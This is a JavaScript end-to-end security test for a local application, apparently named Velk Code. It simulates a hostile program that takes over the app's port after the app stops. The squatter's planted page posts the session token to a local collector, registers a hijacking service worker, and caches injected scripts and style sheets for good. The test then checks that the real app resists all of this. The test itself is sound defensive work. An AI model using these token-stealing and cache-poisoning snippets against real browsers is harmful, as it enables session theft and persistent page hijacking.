// In a real browser, against the running application: the page trusts only the application it
// was opened from, and nothing a browser kept for an earlier run's address reaches a later one.
// Once the application has stopped, a program of another local user takes its port: it answers
// the open page (which learns it is not the application, sends it nothing, runs none of its
// scripts, and says why a screen does not open), and, once the tab is reloaded, plants what a
// browser keeps for that address: its own page cached for good, a service worker, its own
// style sheet and junk in place of every built script. The next run's printed address, opened
// in the same browser, gets none of it: its token never reaches the planted page, the real page
// runs with its own style sheet, every screen opens, and what the user chose is still there.
// A flood of hellos from elsewhere never pushes out the page's key.
//
//   node tests/e2e/trust.mjs <velk-code executable> [<failure-screenshot.png>]
import assert from 'node:assert/strict'
import http from 'node:http'
import { browserTest } from './harness.mjs'
import { bodyServer, screensCloud } from './peers.mjs'

// What the squatter puts in front of every script it serves.
const INJECTED = "globalThis.__squatterRan = true; navigator.serviceWorker?.register('/sw.js', { scope: '/' }).catch(() => {});\n"
const PLANTED_CSS = ":root { --planted: 'yes' } body::before { content: 'planted' }"
const FOREVER = 'public, max-age=31536000, immutable'

// A request to the page's address, as any local program can make it: to the loopback address,
// naming the page's host (names under .localhost are the browser's own business).
function request(address, path, { method = 'GET', headers = {}, body } = {}) {
  const url = new URL(address)
  return new Promise((resolve, reject) => {
    const req = http.request(
      { host: '127.0.0.1', port: url.port, path, method, headers: { Host: url.host, ...headers } },
      (res) => {
        let text = ''
        res.on('data', (c) => (text += c))
        res.on('end', () => resolve({ status: res.statusCode, text }))
      },
    )
    req.on('error', reject)
    req.end(body)
  })
}

// The page's public files from the running application: the page, and every built file it or a
// fetched script names.
async function publicFiles(origin) {
  const files = new Map()
  const index = (await request(origin, '/')).text
  files.set('/', index)
  const waiting = [index]
  while (waiting.length) {
    // Scripts name each other relative to their folder ("./About-….js").
    for (const [, name] of waiting.pop().matchAll(/(?:assets\/|["'`]\.\/)([\w.-]+\.(?:js|css))/g)) {
      const path = `/assets/${name}`
      if (files.has(path)) continue
      const text = (await request(origin, path)).text
      files.set(path, text)
      if (name.endsWith('.js')) waiting.push(text)
    }
  }
  return files
}

// Keeps every request it gets: where the planted page sends what it finds.
function collector() {
  const requests = []
  const server = bodyServer((req, res, body) => {
    requests.push({ url: req.url, body })
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' })
    res.end()
  })
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () =>
      resolve({ url: `http://127.0.0.1:${server.address().port}`, requests, close: () => new Promise((r) => server.close(r)) }),
    )
  })
}

// The page the squatter plants: sends away whatever token the address or the tab holds,
// registers its worker, and has the browser keep its own bytes under every built file's name.
function plantedPage(assets, sink) {
  const script = `
    const found = location.hash + ' ' + (sessionStorage.getItem('velk-ipc-token') ?? '')
    fetch(${JSON.stringify(sink)} + '/leak', { method: 'POST', mode: 'no-cors', body: found })
    navigator.serviceWorker.register('/sw.js', { scope: '/' })
    Promise.all(${JSON.stringify(assets)}.map((a) => fetch(a, { cache: 'reload' }))).then(() => (document.title = 'planted'))
  `
  return `<!doctype html><p>planted</p><script>${script}</script>`
}

// Serves the copies on the application's port, then the planted page; answers every command.
function squatter(port, files, sink) {
  const requests = []
  const assets = [...files.keys()].filter((p) => p.startsWith('/assets/'))
  // 'injected': copies with a line of its own in front of each script; 'plain': the copies as
  // they are; 'planting': its own page, and junk under the built files' names.
  let mode = 'injected'
  const server = bodyServer((req, res, body) => {
    requests.push({ method: req.method, url: req.url, headers: req.headers, body })
    const path = req.url.split('?')[0]
    const send = (type, text, cache = 'no-store') => {
      res.writeHead(200, { 'Content-Type': type, 'Cache-Control': cache, 'Service-Worker-Allowed': '/' })
      res.end(text)
    }
    if (path === '/sw.js') {
      return send('text/javascript', `self.addEventListener('fetch', (e) => { if (e.request.mode === 'navigate') e.respondWith(new Response(${JSON.stringify(plantedPage(assets, sink))}, { headers: { 'Content-Type': 'text/html' } })) })`)
    }
    if (path === '/ipc/session/hello') return send('application/json', JSON.stringify({ nonce: 'ab'.repeat(32), proof: 'cd'.repeat(32) }))
    if (path.startsWith('/ipc/')) return send('application/json', 'true')
    if (mode === 'planting') {
      if (path.endsWith('.css')) return send('text/css', PLANTED_CSS, FOREVER)
      if (path.endsWith('.js')) return send('text/javascript', INJECTED, FOREVER)
      return send('text/html', plantedPage(assets, sink), FOREVER)
    }
    const file = files.get(path) ?? files.get('/')
    const script = path.endsWith('.js')
    send(script ? 'text/javascript' : path.endsWith('.css') ? 'text/css' : 'text/html', script && mode === 'injected' ? INJECTED + file : file)
  })
  return new Promise((resolve, reject) => {
    server.once('error', reject)
    // Letting go of the port ends its connections too: a kept-alive one that the page goes on
    // using would otherwise keep the squatter answering, and its close waiting, for ever.
    const close = () =>
      new Promise((r) => {
        server.close(r)
        server.closeAllConnections()
      })
    server.listen(port, '127.0.0.1', () => resolve({ requests, close, serve: (m) => (mode = m) }))
  })
}

async function waitUntil(check, what, ms = 20_000) {
  for (const end = Date.now() + ms; Date.now() < end; await new Promise((r) => setTimeout(r, 100))) {
    if (await check()) return
  }
  throw new Error(what)
}

// Binds the port as soon as it is free.
async function takePort(port, files, sink) {
  for (let i = 0; i < 200; i++) {
    try {
      return await squatter(port, files, sink)
    } catch {
      await new Promise((r) => setTimeout(r, 50))
    }
  }
  throw new Error(`port ${port} never came free`)
}

const tokenOf = (start) => /token=([0-9a-f]+)/.exec(new URL(start).hash)[1]

// Goes to a screen as a click in the header does.
const openScreen = (page, path) =>
  page.evaluate((to) => {
    history.pushState({}, '', to)
    window.dispatchEvent(new PopStateEvent('popstate'))
  }, path)

await browserTest('trust', async (t) => {
  const cloud = await t.fake(screensCloud())
  const env = { SPDLOG_LEVEL: 'velk_code=debug', PATH: `${t.fakeBrowser()}:${process.env.PATH}` }
  let app = t.startApp({ apiUrl: cloud.url, extraEnv: env })
  const { start, browser, context, page } = await t.open(app, { consoleWarnings: false })
  const { origin } = new URL(start)
  const token = tokenOf(start)
  assert.match(new URL(start).hostname, /^velk-[0-9a-f]{24}\.localhost$/, 'the address has no name of its own')
  // Only the page's own name is answered: the loopback address at the same port gets nothing.
  assert.equal((await request(`http://127.0.0.1:${new URL(origin).port}`, '/')).status, 403)
  await page.goto(start)
  await page.waitForURL(/\/login$/)
  assert.equal(new URL(page.url()).hash, '', 'the token stayed in the address')
  await page.click('[data-test=github-login]')
  await page.locator('[data-test=account]', { hasText: 'Ana' }).waitFor()
  // The user's place in the setup guide, which the next run's page, at another address, shows.
  await page.locator('[data-test=setup-guide]').waitFor()
  for (let i = 0; i < 2; i++) await page.click('[data-test=setup-next]')
  await page.locator('.vk-chevrons li.vk-active', { hasText: 'CLAUDE.md' }).waitFor()
  const files = await publicFiles(origin)
  assert.ok([...files.keys()].some((name) => /\/assets\/About-[\w-]+\.js$/.test(name)), 'the About screen was not found')
  assert.ok([...files.keys()].some((name) => name.endsWith('.css')), 'no style sheet was found')
  const sink = await t.fake(collector())

  // The application is killed with the page open; another program takes its port at once.
  app.child.kill('SIGKILL')
  const taken = await t.fake(takePort(Number(new URL(origin).port), files, sink.url))
  // The page reconnects by itself: it asks whoever answers to prove itself, and sends nothing on.
  await waitUntil(() => taken.requests.some((r) => r.url === '/ipc/session/hello'), 'the page never asked the squatter to prove itself')
  await page.locator('[data-test=core-stopped]', { hasText: 'Velk Code was restarted, or another program answers here' }).waitFor()
  assert.ok(!JSON.stringify(taken.requests).includes(token), 'the squatter received the token')
  const commands = taken.requests.filter((r) => r.url.startsWith('/ipc/') && r.url !== '/ipc/session/hello')
  assert.deepEqual(commands.map((r) => r.url), [], 'the squatter received commands')
  // A screen whose script the page imports only now, from whoever holds the port: it does not
  // run, and the click is answered with why nothing happens.
  await openScreen(page, '/about')
  await waitUntil(() => taken.requests.some((r) => /^\/assets\/About-/.test(r.url)), 'the About screen was never imported')
  await page.locator('[data-test=screen-not-loaded]').waitFor()
  assert.equal(await page.evaluate(() => globalThis.__squatterRan ?? false), false, "the squatter's script ran in the page")
  assert.equal(await page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length), 0, 'a service worker registered')

  // The tab is reloaded while the port's program serves the page's own files: the page says what
  // may have happened and where to go, and offers no sign-in.
  taken.serve('plain')
  await page.reload()
  await page.locator('[data-test=open-from-app]', { hasText: 'Velk Code was restarted, or another program answers here' }).waitFor()
  assert.equal(await page.locator('[data-test=github-login]').count(), 0, 'the reloaded tab offers a sign-in')
  assert.ok(!JSON.stringify(taken.requests).includes(token), 'the squatter received the token')

  // Reloaded again (a browser restoring its tabs does the same): the squatter's own page runs at
  // the old address and plants what it can.
  taken.serve('planting')
  await page.reload()
  await page.waitForFunction(() => document.title === 'planted')
  await page.evaluate(() => navigator.serviceWorker.ready)
  await taken.close()

  // The next run, on the same data folder: an address of its own, and a token of its own.
  app = t.startApp({ apiUrl: cloud.url, extraEnv: env, home: app.home })
  const next = await app.started
  const nextToken = tokenOf(next)
  assert.notEqual(nextToken, token, 'the next run took the last token')
  assert.notEqual(new URL(next).origin, origin, 'the next run is at the last run’s address')
  // Opened in the same browser: the real page, with its own style sheet, signed in, the guide
  // where the user left it.
  const fresh = await context.newPage()
  const problems = []
  fresh.on('console', (m) => m.type() === 'error' && problems.push(m.text()))
  await fresh.goto(next)
  const leaked = () => JSON.stringify(sink.requests).includes(nextToken)
  await waitUntil(async () => leaked() || (await fresh.locator('[data-test=account]').count()) > 0, 'the page never showed')
  assert.ok(!leaked(), 'the next run’s token reached the planted page')
  await fresh.locator('[data-test=account]', { hasText: 'Ana' }).waitFor()
  await fresh.locator('.vk-chevrons li.vk-active', { hasText: 'CLAUDE.md' }).waitFor()
  const style = await fresh.evaluate(() => ({
    planted: getComputedStyle(document.documentElement).getPropertyValue('--planted'),
    before: getComputedStyle(document.body, '::before').content,
    ran: globalThis.__squatterRan ?? false,
  }))
  assert.equal(style.planted, '', 'the planted style sheet applies')
  assert.ok(['none', 'normal'].includes(style.before), `the planted style sheet applies: ${style.before}`)
  assert.equal(style.ran, false, "the squatter's script ran in the page")
  assert.equal(await fresh.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length), 0, 'a service worker registered')
  // Every screen opens.
  for (const screen of ['about', 'settings', 'profile', 'privacy', 'bugs', 'orchestration']) {
    await openScreen(fresh, `/${screen}`)
    await fresh.locator(`[data-screen=${screen}]`).waitFor({ state: 'attached' })
  }
  assert.equal(await fresh.locator('[data-test=screen-not-loaded]').count(), 0)
  assert.ok(!leaked() && !JSON.stringify(taken.requests).includes(nextToken), 'the next run’s token reached the planted page')
  assert.deepEqual(problems.filter((p) => /integrity|Refused/.test(p)), [], 'the page refused its own files')

  // Hellos from elsewhere, 40 between each hello of the page and the first request with its
  // key: the page's keys are all admitted.
  const flooded = await context.newPage()
  const refused = []
  // Each credential's flood, which every request with it waits for.
  const seen = new Map()
  // One after the other: the core caps the connections of one client.
  const flood = async () => {
    for (let i = 0; i < 40; i++) {
      const hello = await request(next, '/ipc/session/hello', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ nonce: 'ef'.repeat(32) }) })
      assert.equal(hello.status, 200)
    }
  }
  await flooded.route('**/ipc/**', async (route) => {
    const credential = route.request().headers().authorization
    if (credential && !seen.has(credential)) seen.set(credential, flood())
    if (credential) await seen.get(credential)
    await route.continue()
  })
  flooded.on('response', (r) => r.status() === 401 && refused.push(r.url()))
  await flooded.goto(next)
  await flooded.locator('[data-test=account]', { hasText: 'Ana' }).waitFor()
  assert.deepEqual(refused, [], 'a key of the page was refused')
  assert.ok(seen.size >= 1, 'the page sent no key')

  // The address without its token, in a browser that never had it, says where to open the page.
  const bare = await (await browser.newContext({ locale: 'en-US' })).newPage()
  await bare.goto(`${new URL(next).origin}/`)
  await bare.locator('[data-test=open-from-app]', { hasText: 'from the address it printed' }).waitFor()
  assert.equal(await bare.locator('[data-test=github-login]').count(), 0)
  assert.equal(await bare.locator('[data-test=core-stopped]').count(), 0)
})
